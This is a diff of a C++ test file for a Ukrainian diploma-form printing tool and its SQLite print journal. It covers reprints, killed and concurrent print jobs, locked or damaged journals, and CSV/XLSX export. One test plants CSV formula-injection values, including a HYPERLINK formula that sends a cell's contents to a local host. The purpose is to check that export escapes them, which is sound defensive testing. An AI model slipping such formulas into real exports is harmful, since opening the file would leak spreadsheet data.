@@ -5,6 +5,7 @@
 
 #include "blanker_run.h"
 #include "cups_pdf_queue.h"
+#include "printed_pdf.h"
 #include "journal/print_journal.h"
 #include "test_files.h"
 
@@ -15,18 +16,27 @@
 #include <QCryptographicHash>
 #include <QElapsedTimer>
 #include <QProcess>
+#include <QRandomGenerator>
+#include <QSqlDatabase>
+#include <QSqlQuery>
 #include <QRegularExpression>
 #include <QTemporaryDir>
 #include <QThread>
 #include <gtest/gtest.h>
 
+#include <algorithm>
+#include <atomic>
 #include <csignal>
+#include <thread>
+
+#include <unistd.h>
 
 using namespace blanker;
 using blanker::test::ReadAll;
 using blanker::test::RunBlanker;
 using blanker::test::TBlankerRun;
 using blanker::testing::TCupsPdfQueue;
+using blanker::testing::TPrintedPdf;
 
 namespace {
 
@@ -35,6 +45,25 @@ const QString kSheet = QStringLiteral(BLANKER_BIN_DIR "/sample/sample-5.xlsx");
 QString JournalPath(const QTemporaryDir &user)
 {
     return user.filePath(QStringLiteral("print-journal.sqlite"));
+}
+
+// The first value of one SQL statement on the file, through a connection of its own.
+QString Sql(const QString &path, const QString &statement)
+{
+    QString value;
+    {
+        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("by-hand"));
+        db.setDatabaseName(path);
+        db.setConnectOptions(QStringLiteral("QSQLITE_OPEN_READONLY"));
+        if (db.open()) {
+            QSqlQuery q(db);
+            if (q.exec(statement) && q.next())
+                value = q.value(0).toString();
+        }
+        db.close();
+    }
+    QSqlDatabase::removeDatabase(QStringLiteral("by-hand"));
+    return value;
 }
 
 // The cells of the first sheet of an .xlsx, as openpyxl reads them: rows of
@@ -145,32 +174,54 @@ TEST(JournalCommand, PrintRecordsEverySheetWithTheQueuesJobNumberAndAReprintIsNa
             EXPECT_EQ(names[i], pupils[i + 1].toObject().value(QStringLiteral("FIO")).toString().trimmed()) << i;
     }
 
-    // The same sheets again: printed, recorded again, and the earlier print named.
+    // The same sheets again: named, skipped, nothing printed, exit 1.
     const TBlankerRun again = RunBlanker(args, user.path());
-    ASSERT_EQ(again.status, 0) << again.err.toStdString();
-    EXPECT_TRUE(again.err.contains(QStringLiteral("Уже друкувалися раніше (не позначені зіпсованими): 3")))
+    EXPECT_EQ(again.status, 1) << again.err.toStdString();
+    EXPECT_TRUE(again.err.contains(QStringLiteral("Уже друкувалися раніше (не позначені зіпсованими), тому пропущено: 3")))
         << again.err.toStdString();
     EXPECT_TRUE(again.err.contains(queue.Name()));
-    queue.WaitForPdfs(2, &error);
+    EXPECT_TRUE(again.err.contains(QStringLiteral("Нічого не надруковано.")));
+    EXPECT_EQ(queue.WaitForPdfs(1, &error).size(), 1);
+    {
+        TPrintJournal journal(JournalPath(user));
+        ASSERT_TRUE(journal.OpenReadOnly());
+        EXPECT_EQ(journal.Records().size(), 3);
+    }
+    // With --reprint: printed again, each new record naming the one it prints again.
+    const TBlankerRun forced = RunBlanker(args + QStringList{QStringLiteral("--reprint")}, user.path());
+    ASSERT_EQ(forced.status, 0) << forced.err.toStdString();
+    EXPECT_TRUE(forced.err.contains(QStringLiteral("Друкуються повторно (--reprint)"))) << forced.err.toStdString();
+    EXPECT_EQ(queue.WaitForPdfs(2, &error).size(), 2) << error.toStdString();
     TPrintJournal journal(JournalPath(user));
     ASSERT_TRUE(journal.Open());
-    EXPECT_EQ(journal.Records().size(), 6);
+    const QList<TJournalRecord> records = journal.Records();
+    ASSERT_EQ(records.size(), 6);
+    for (int i = 0; i < 3; ++i) {
+        EXPECT_EQ(records[i].Sheet.Replaces, records[i + 3].Id);
+        EXPECT_EQ(records[i].Sheet.Number, records[i + 3].Sheet.Number);
+    }
 }
 
-TEST(JournalCommand, KilledDuringALongGroupJobLeavesWholeJobsOnly)
+TEST(JournalCommand, KilledAtRandomMomentsEveryPageTheQueueTookIsInTheJournal)
 {
     TCupsPdfQueue queue;
     ASSERT_TRUE(queue.Ok()) << queue.Error().toStdString();
     QTemporaryDir user;
-    const QStringList args = {QStringLiteral("print"), kSheet, QStringLiteral("--printer"), queue.Name()};
-    // A whole group first, to learn how long a job takes here.
+    const QStringList args = {QStringLiteral("print"), kSheet, QStringLiteral("--graduates"), QStringLiteral("1-5"),
+                              QStringLiteral("--reprint"), QStringLiteral("--printer"), queue.Name()};
+    // A group first, to learn how long a job takes here.
     QElapsedTimer clock;
     clock.start();
     ASSERT_EQ(RunBlanker(args, user.path()).status, 0);
     const qint64 jobMs = clock.elapsed();
-    // Then killed at points across the job: early, in the middle, near the end.
-    for (const double at : {0.3, 0.6, 0.9, 0.97}) {
-        SCOPED_TRACE(at);
+    QRandomGenerator random(20260613);
+    // The moments follow how long a job takes now (a busy machine slows it):
+    // later after a round that was killed, sooner after one that finished,
+    // so the kills fall all through a job, its end too.
+    double upToMs = jobMs * 1.2;
+    constexpr int kRounds = 50;
+    for (int round = 0; round < kRounds; ++round) {
+        SCOPED_TRACE(round);
         QProcess p;
         QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
         env.insert(QStringLiteral("BLANKER_USER_DIR"), user.path());
@@ -179,19 +230,103 @@ TEST(JournalCommand, KilledDuringALongGroupJobLeavesWholeJobsOnly)
         p.setProcessEnvironment(env);
         p.start(QStringLiteral(BLANKER_BIN_DIR "/blanker"), args);
         ASSERT_TRUE(p.waitForStarted());
-        p.waitForFinished(int(jobMs * at));
-        if (p.state() != QProcess::NotRunning)
+        p.waitForFinished(int(random.bounded(std::max(1.0, upToMs))));
+        if (p.state() != QProcess::NotRunning) {
             ::kill(pid_t(p.processId()), SIGKILL);
+            upToMs *= 1.1;
+        } else {
+            upToMs *= 0.9;
+        }
         p.waitForFinished();
-
+        // A job made but left without its pages would wait for its pages a
+        // quarter of an hour: it prints nothing, and goes.
+        queue.CancelEmptyJobs();
         TPrintJournal journal(JournalPath(user));
-        ASSERT_TRUE(journal.Open()) << journal.Error().toStdString();
-        EXPECT_TRUE(journal.KeptAside().isEmpty());
-        QHash<qint64, int> perJob;
-        for (const TJournalRecord &r : journal.Records())
-            ++perJob[r.JobId];
-        for (auto it = perJob.cbegin(); it != perJob.cend(); ++it)
-            EXPECT_EQ(it.value(), 25) << "job " << it.key();
+        ASSERT_TRUE(journal.OpenReadOnly()) << journal.Error().toStdString();
+        EXPECT_EQ(Sql(JournalPath(user), QStringLiteral("PRAGMA integrity_check")), QStringLiteral("ok"));
+    }
+    QString error;
+    queue.WaitForPdfs(0, &error);
+    ASSERT_TRUE(error.isEmpty()) << error.toStdString();
+    const QStringList pdfs = QDir(queue.OutputDir()).entryList({QStringLiteral("*.pdf")}, QDir::Files);
+    TPrintJournal journal(JournalPath(user));
+    ASSERT_TRUE(journal.OpenReadOnly());
+    EXPECT_TRUE(journal.KeptAside().isEmpty());
+    QHash<qint64, int> perJob;
+    int unsettled = 0;
+    for (const TJournalRecord &r : journal.Records()) {
+        ++perJob[r.JobNumber];
+        // A sheet not confirmed is shown for settling; a confirmed one has its job's number.
+        if (r.Status == TSheetStatus::Sent)
+            ++unsettled;
+        else
+            EXPECT_GT(r.JobNumber, 0) << r.Id;
+    }
+    EXPECT_EQ(journal.Totals().Unsettled, unsettled);
+    // Every page the queue took is a sheet of the journal under that job's number.
+    for (const QString &name : pdfs) {
+        const int job = TCupsPdfQueue::JobOfPdf(name);
+        const TPrintedPdf pdf(QDir(queue.OutputDir()).filePath(name));
+        EXPECT_EQ(perJob.value(job), pdf.PageCount()) << name.toStdString();
+    }
+    EXPECT_GE(pdfs.size(), 2); // some rounds did get their pages out
+}
+
+TEST(JournalCommand, TwoCopiesPrintingAtOnceEachGetTheirOwnJobsNumber)
+{
+    TCupsPdfQueue queue;
+    ASSERT_TRUE(queue.Ok()) << queue.Error().toStdString();
+    QTemporaryDir user;
+    // Two sheets and three: the page counts tell the two jobs apart.
+    const QStringList two = {QStringLiteral("print"), kSheet, QStringLiteral("--graduates"), QStringLiteral("1-2"),
+                             QStringLiteral("--reprint"), QStringLiteral("--printer"), queue.Name()};
+    QStringList three = two;
+    three[3] = QStringLiteral("3-5");
+    constexpr int kRounds = 20;
+    for (int round = 0; round < kRounds; ++round) {
+        SCOPED_TRACE(round);
+        QProcess a, b;
+        for (QProcess *p : {&a, &b}) {
+            QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+            env.insert(QStringLiteral("BLANKER_USER_DIR"), user.path());
+            env.remove(QStringLiteral("DISPLAY"));
+            env.remove(QStringLiteral("QT_QPA_PLATFORM"));
+            p->setProcessEnvironment(env);
+        }
+        a.start(QStringLiteral(BLANKER_BIN_DIR "/blanker"), two);
+        b.start(QStringLiteral(BLANKER_BIN_DIR "/blanker"), three);
+        ASSERT_TRUE(a.waitForFinished(120000) && b.waitForFinished(120000));
+        EXPECT_EQ(a.exitCode(), 0) << a.readAllStandardError().toStdString();
+        EXPECT_EQ(b.exitCode(), 0) << b.readAllStandardError().toStdString();
+    }
+    QString error;
+    const QStringList pdfs = queue.WaitForPdfs(2 * kRounds, &error);
+    ASSERT_EQ(pdfs.size(), 2 * kRounds) << error.toStdString();
+    TPrintJournal journal(JournalPath(user));
+    ASSERT_TRUE(journal.OpenReadOnly());
+    QHash<qint64, QStringList> perJob;
+    for (const TJournalRecord &r : journal.Records()) {
+        EXPECT_EQ(r.Status, TSheetStatus::Printed);
+        perJob[r.JobNumber].prepend(r.Sheet.RegNum);
+    }
+    EXPECT_EQ(perJob.size(), 2 * kRounds);
+    const TBlankerRun dump = RunBlanker({QStringLiteral("dump"), kSheet}, user.path());
+    const QJsonArray pupils = QJsonDocument::fromJson(dump.out).object().value(QStringLiteral("pupils")).toArray();
+    ASSERT_GE(pupils.size(), 5);
+    auto regNums = [&](int from, int to) {
+        QStringList out;
+        for (int i = from; i <= to; ++i)
+            out << pupils[i - 1].toObject().value(QStringLiteral("RegNum")).toString().trimmed();
+        return out;
+    };
+    // Each job's number names the job the queue wrote under it: its pages
+    // are the sheets the journal has under that number.
+    for (const QString &file : pdfs) {
+        const int job = TCupsPdfQueue::JobOfPdf(file);
+        const int pages = TPrintedPdf(file).PageCount();
+        SCOPED_TRACE(file.toStdString());
+        ASSERT_TRUE(pages == 2 || pages == 3);
+        EXPECT_EQ(perJob.value(job), pages == 2 ? regNums(1, 2) : regNums(3, 5));
     }
 }
 
@@ -273,8 +408,8 @@ TEST(JournalCommand, ExportsTheFilteredRecordsAsXlsxAndCsv)
     ASSERT_EQ(c.status, 0) << c.err.toStdString();
     const QStringList lines = QString::fromUtf8(ReadAll(csv).mid(3)).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
     ASSERT_EQ(lines.size(), 3);
-    EXPECT_TRUE(lines[1].startsWith(QStringLiteral("09.06.2026 16:45:00;КН-41;Бойко Іван;В24;000004;")));
-    EXPECT_TRUE(lines[2].startsWith(QStringLiteral("05.06.2026 14:30:00;ЕК-11;Ярошенко Богдана;")));
+    EXPECT_TRUE(lines[1].startsWith(QStringLiteral("09.06.2026 16:45:00,КН-41,Бойко Іван,В24,000004,")));
+    EXPECT_TRUE(lines[2].startsWith(QStringLiteral("05.06.2026 14:30:00,ЕК-11,Ярошенко Богдана,")));
 }
 
 TEST(JournalCommand, RefusesWhatItCannotDoAndWritesNothing)
@@ -287,6 +422,7 @@ TEST(JournalCommand, RefusesWhatItCannotDoAndWritesNothing)
         QString message;
     };
     const QString missing = out.filePath(QStringLiteral("немає/книга.xlsx"));
+    const QString missingCsv = out.filePath(QStringLiteral("немає/книга.csv"));
     const TCase cases[] = {
         {{"--from", "32.13.2026"}, 2, QStringLiteral("Неправильна дата «32.13.2026»")},
         {{"--from", "2026-06-09", "--to", "2026-06-01"}, 2, QStringLiteral("пізніша за кінцеву")},
@@ -294,7 +430,9 @@ TEST(JournalCommand, RefusesWhatItCannotDoAndWritesNothing)
         {{"--group"}, 2, QStringLiteral("Використання: blanker journal")},
         {{"--order", "x"}, 2, QStringLiteral("Використання: blanker journal")},
         {{"--xlsx", missing}, 1, QStringLiteral("Не вдалося записати")},
-        {{"--csv", missing}, 1, QStringLiteral("Не вдалося записати")},
+        {{"--csv", missingCsv}, 1, QStringLiteral("Не вдалося записати")},
+        {{"--xlsx", out.filePath(QStringLiteral("книга.csv"))}, 2, QStringLiteral("має розширення .csv, а --xlsx записує файл .xlsx")},
+        {{"--csv", out.filePath(QStringLiteral("книга.XLSX"))}, 2, QStringLiteral("має розширення .xlsx, а --csv записує файл .csv")},
     };
     for (const TCase &c : cases) {
         SCOPED_TRACE(c.args.join(u' ').toStdString());
@@ -305,15 +443,14 @@ TEST(JournalCommand, RefusesWhatItCannotDoAndWritesNothing)
     }
     EXPECT_TRUE(QDir(out.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot).isEmpty());
 
-    // A damaged journal: kept aside with a message, and an empty one shown.
+    // A damaged journal: said, exit 1, and nothing moved (reading never writes).
     test::WriteAll(JournalPath(user), "not a journal at all");
     const TBlankerRun r = RunBlanker({QStringLiteral("journal")}, user.path());
-    EXPECT_EQ(r.status, 0);
-    EXPECT_TRUE(r.err.contains(QStringLiteral("Журнал друку пошкоджено"))) << r.err.toStdString();
-    EXPECT_TRUE(r.Text().contains(QStringLiteral("Аркушів: 0")));
-    const QStringList aside = QDir(user.path()).entryList({QStringLiteral("print-journal.damaged-*.sqlite")});
-    ASSERT_EQ(aside.size(), 1);
-    EXPECT_EQ(ReadAll(user.filePath(aside[0])), QByteArray("not a journal at all"));
+    EXPECT_EQ(r.status, 1);
+    EXPECT_TRUE(r.err.contains(QStringLiteral("пошкоджено"))) << r.err.toStdString();
+    EXPECT_TRUE(r.out.isEmpty());
+    EXPECT_TRUE(QDir(user.path()).entryList({QStringLiteral("print-journal.damaged-*.sqlite")}).isEmpty());
+    EXPECT_EQ(ReadAll(JournalPath(user)), QByteArray("not a journal at all"));
 }
 
 TEST(JournalCommand, PrintRefusesWhenTheJournalCannotBeOpenedAndMovesNothing)
@@ -333,4 +470,156 @@ TEST(JournalCommand, PrintRefusesWhenTheJournalCannotBeOpenedAndMovesNothing)
     EXPECT_TRUE(QDir(user.path()).entryList({QStringLiteral("print-journal.*-*")}).isEmpty());
     QString error;
     EXPECT_TRUE(queue.WaitForPdfs(0, &error, 3000).isEmpty());
+}
+
+TEST(JournalCommand, AJournalBusyInAnotherCopyIsWaitedForAndTheWaitSaid)
+{
+    TCupsPdfQueue queue;
+    ASSERT_TRUE(queue.Ok()) << queue.Error().toStdString();
+    QTemporaryDir user;
+    {
+        TPrintJournal journal(JournalPath(user));
+        ASSERT_TRUE(journal.Open());
+    }
+    // Another copy holds the journal's write lock for a few seconds.
+    std::atomic<bool> locked = false;
+    std::thread other([&] {
+        {
+            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("other-copy"));
+            db.setDatabaseName(JournalPath(user));
+            if (db.open()) {
+                QSqlQuery q(db);
+                q.exec(QStringLiteral("BEGIN IMMEDIATE"));
+                locked = true;
+                QThread::msleep(4000);
+                q.exec(QStringLiteral("COMMIT"));
+            }
+            db.close();
+        }
+        QSqlDatabase::removeDatabase(QStringLiteral("other-copy"));
+    });
+    while (!locked)
+        QThread::msleep(5);
+    const TBlankerRun r = RunBlanker({QStringLiteral("print"), kSheet, QStringLiteral("--graduates"), QStringLiteral("1-2"),
+                                      QStringLiteral("--printer"), queue.Name()},
+                                     user.path());
+    other.join();
+    EXPECT_EQ(r.status, 0) << r.err.toStdString();
+    EXPECT_TRUE(r.err.contains(QStringLiteral("Журнал друку зайнятий іншою копією програми; чекаю"))) << r.err.toStdString();
+    QString error;
+    EXPECT_EQ(queue.WaitForPdfs(1, &error).size(), 1) << error.toStdString();
+    TPrintJournal journal(JournalPath(user));
+    ASSERT_TRUE(journal.OpenReadOnly());
+    EXPECT_EQ(journal.Records().size(), 2);
+}
+
+TEST(JournalCommand, AJournalThatCannotBeWrittenPrintsNothingAndSaysWhyInUkrainian)
+{
+    TCupsPdfQueue queue;
+    ASSERT_TRUE(queue.Ok()) << queue.Error().toStdString();
+    QTemporaryDir user;
+    {
+        TPrintJournal journal(JournalPath(user));
+        ASSERT_TRUE(journal.Open());
+    }
+    // The right marks, but the table of sheets gone: intact, so left as it is.
+    {
+        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("by-hand"));
+        db.setDatabaseName(JournalPath(user));
+        ASSERT_TRUE(db.open());
+        QSqlQuery(db).exec(QStringLiteral("DROP TABLE sheets"));
+        db.close();
+    }
+    QSqlDatabase::removeDatabase(QStringLiteral("by-hand"));
+    const TBlankerRun r = RunBlanker({QStringLiteral("print"), kSheet, QStringLiteral("--graduates"), QStringLiteral("1-3"),
+                                      QStringLiteral("--printer"), queue.Name()},
+                                     user.path());
+    EXPECT_EQ(r.status, 1);
+    EXPECT_TRUE(r.err.contains(QStringLiteral("немає потрібних таблиць або граф"))) << r.err.toStdString();
+    EXPECT_TRUE(r.err.contains(QStringLiteral("Нічого не надруковано.")));
+    QString error;
+    EXPECT_TRUE(queue.WaitForPdfs(0, &error, 3000).isEmpty());
+    EXPECT_TRUE(QDir(user.path()).entryList({QStringLiteral("*damaged*")}).isEmpty());
+
+    // Another user's journal that this one may only read: nothing written,
+    // and said in Ukrainian (the writer run as that other user).
+    if (geteuid() != 0)
+        GTEST_SKIP() << "another user's journal needs root to play the other user";
+    QTemporaryDir shared;
+    const QString path = shared.filePath(QStringLiteral("print-journal.sqlite"));
+    {
+        TPrintJournal journal(path);
+        ASSERT_TRUE(journal.Open());
+    }
+    QFile::setPermissions(shared.path(), QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner
+                                             | QFileDevice::ReadOther | QFileDevice::ExeOther);
+    QProcess writer;
+    writer.start(QStringLiteral("setpriv"), {QStringLiteral("--reuid=65534"), QStringLiteral("--regid=65534"),
+                                             QStringLiteral("--clear-groups"), QStringLiteral(BLANKER_BIN_DIR "/journal_writer"),
+                                             path, QStringLiteral("3"), QStringLiteral("once")});
+    ASSERT_TRUE(writer.waitForFinished(60000));
+    // The path is the user's; the rest must be the program's own words.
+    const QString said = QString::fromUtf8(writer.readAllStandardError()).remove(QDir::toNativeSeparators(path));
+    EXPECT_EQ(writer.exitCode(), 1) << said.toStdString();
+    EXPECT_TRUE(said.startsWith(QStringLiteral("Не вдалося"))) << said.toStdString();
+    EXPECT_FALSE(said.contains(QRegularExpression(QStringLiteral("[A-Za-z]{3}")))) << said.toStdString();
+    TPrintJournal journal(path);
+    ASSERT_TRUE(journal.OpenReadOnly());
+    EXPECT_TRUE(journal.Records().isEmpty());
+}
+
+TEST(JournalCommand, CsvKeepsAFormulaInANameAsText)
+{
+    QTemporaryDir user, out;
+    {
+        TPrintJournal journal(JournalPath(user));
+        ASSERT_TRUE(journal.Open());
+        TJournalJob job;
+        job.Printer = QStringLiteral("@Canon");
+        job.Group = QStringLiteral("+КН-41");
+        job.Sheets = {{QStringLiteral("=HYPERLINK(\"http://127.0.0.1/x?\"&A1,\"Бойко\")"), QStringLiteral("-В24"),
+                       QStringLiteral("000001"), QStringLiteral("1/01"), pTitul}};
+        QString error;
+        ASSERT_TRUE(journal.RecordJob(job, &error)) << error.toStdString();
+    }
+    const QString csv = out.filePath(QStringLiteral("журнал.csv"));
+    const TBlankerRun r = RunBlanker({QStringLiteral("journal"), QStringLiteral("--csv"), csv}, user.path());
+    ASSERT_EQ(r.status, 0) << r.err.toStdString();
+    const QStringList lines = QString::fromUtf8(ReadAll(csv).mid(3)).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
+    ASSERT_EQ(lines.size(), 2);
+    EXPECT_TRUE(lines[1].contains(QStringLiteral(",'+КН-41,\"'=HYPERLINK(\"\"http://127.0.0.1/x?\"\"&A1,\"\"Бойко\"\")\",'-В24,000001,")))
+        << lines[1].toStdString();
+    EXPECT_TRUE(lines[1].contains(QStringLiteral(",'@Canon,")));
+    // Read back by the rules of RFC 4180, every field is whole.
+    QProcess py;
+    py.start(QStringLiteral("/usr/bin/python3"),
+             {QStringLiteral("-c"), QStringLiteral("import csv, sys\n"
+                                                   "rows = list(csv.reader(open(sys.argv[1], encoding='utf-8-sig', newline='')))\n"
+                                                   "print(len(rows), len(rows[0]), len(rows[1]), rows[1][2])\n"),
+              csv});
+    ASSERT_TRUE(py.waitForFinished(60000));
+    EXPECT_EQ(QString::fromUtf8(py.readAllStandardOutput()).trimmed(),
+              QStringLiteral("2 %1 %1 '=HYPERLINK(\"http://127.0.0.1/x?\"&A1,\"Бойко\")").arg(JournalColumns().size()))
+        << py.readAllStandardError().toStdString();
+}
+
+// A cell holds 32,767 characters: a longer text (a journal record of a
+// hostile sheet) is cut to that, with "…" at its end, never left out of the book.
+TEST(JournalCommand, ATextLongerThanACellIsCutNotLeftOut)
+{
+    QTemporaryDir out;
+    TJournalRecord r;
+    r.PrintedAt = QDateTime(QDate(2026, 6, 1), QTime(9, 0));
+    r.Group = QStringLiteral("КН-41");
+    r.Sheet.Graduate = QString(40000, u'Б');
+    r.Sheet.Seria = QStringLiteral("=1+1");
+    const QString xlsx = out.filePath(QStringLiteral("книга.xlsx"));
+    QString error;
+    ASSERT_TRUE(ExportJournalXlsx({r}, QStringLiteral("усі записи"), xlsx, &error)) << error.toStdString();
+    const QList<QStringList> rows = ReadXlsx(xlsx, &error);
+    ASSERT_TRUE(error.isEmpty()) << error.toStdString();
+    ASSERT_GE(rows.size(), 5);
+    ASSERT_GE(rows[4].size(), 5);
+    EXPECT_EQ(rows[4][3], QString(32766, u'Б') + u'…');
+    EXPECT_EQ(rows[4][4], QStringLiteral("=1+1"));
 }
